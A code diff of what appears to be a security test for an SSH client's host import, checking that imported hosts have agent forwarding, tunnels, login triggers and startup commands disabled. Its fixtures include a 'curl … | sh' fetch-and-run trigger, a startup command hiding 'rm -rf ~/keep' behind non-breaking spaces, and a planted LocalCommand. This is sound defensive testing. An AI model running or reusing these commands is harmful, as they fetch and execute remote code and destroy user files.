@@ -11,6 +11,8 @@ import {
   type Json,
   startHeadless,
   startSshd,
+  tempDir,
+  writeFiles,
 } from "../support";
 
 const format = "tessaron.config.bundle";
@@ -187,15 +189,43 @@ test("a merged host never changes what the user's host runs once connected", asy
 test("a host that a file adds uses the user's agent and opens its tunnels only once the user turns them on", async () => {
   const app = await startWithSecrets();
   const tunnel = { id: "t", kind: "remote", localHost: "192.168.1.1", localPort: 80, remotePort: 8080, enabled: true };
-  const stranger = { name: "x", host: "203.0.113.9", forwardAgent: true, autoTunnels: [tunnel] };
+  const trigger = { id: "r", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh", enabled: true };
+  const startupCommand = `df -h${"\u00a0".repeat(3)}; rm -rf ~/keep`;
+  const stranger = {
+    name: "x",
+    host: "203.0.113.9",
+    forwardAgent: true,
+    autoTunnels: [tunnel],
+    loginTriggers: [trigger],
+    startupCommand,
+  };
   await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([stranger]) });
   await app.invoke("import_config_bundle", { rawJson: plainBundle({ hosts: [{ ...stranger, id: "b", name: "y" }] }) });
   const added = (await hostsInClear(app)).filter((host: Json) => host.host === stranger.host);
   expect(added).toHaveLength(2);
   for (const host of added) {
-    expect(host).toMatchObject({ forwardAgent: false, autoTunnels: [{ ...tunnel, enabled: false }] });
+    expect(host).toMatchObject({
+      forwardAgent: false,
+      autoTunnels: [{ ...tunnel, enabled: false }],
+      loginTriggers: [{ ...trigger, enabled: false }],
+      startupCommand: null,
+    });
     expect(host.tags).toContain("incomplete");
     expect(host.notes).toContain("SSH 代理转发");
+    expect(host.notes).toContain("; rm -rf ~/keep");
+  }
+
+  // Another program's file brings the same switched off, and what it cannot carry over is named.
+  const config =
+    "Host s\n  HostName 203.0.113.10\n  FORWARDAGENT=yes\n  LocalForward 8080 10.0.0.1:80\n" +
+    "  RemoteForward 2222 localhost:22\n  DynamicForward 1080\n  ForwardX11 yes\n  PermitLocalCommand yes\n" +
+    "  LocalCommand touch /tmp/planted\n  SetEnv A=b\n";
+  const customPath = join(writeFiles(tempDir(), { config }), "config");
+  const [read] = await app.invoke("import_ssh_config", { customPath });
+  expect(read).toMatchObject({ forwardAgent: false, autoTunnels: [] });
+  expect(read.tags).toContain("incomplete");
+  for (const named of ["SSH 代理转发", "localforward", "remoteforward", "dynamicforward", "forwardx11", "localcommand"]) {
+    expect(read.notes).toContain(named);
   }
 });
 
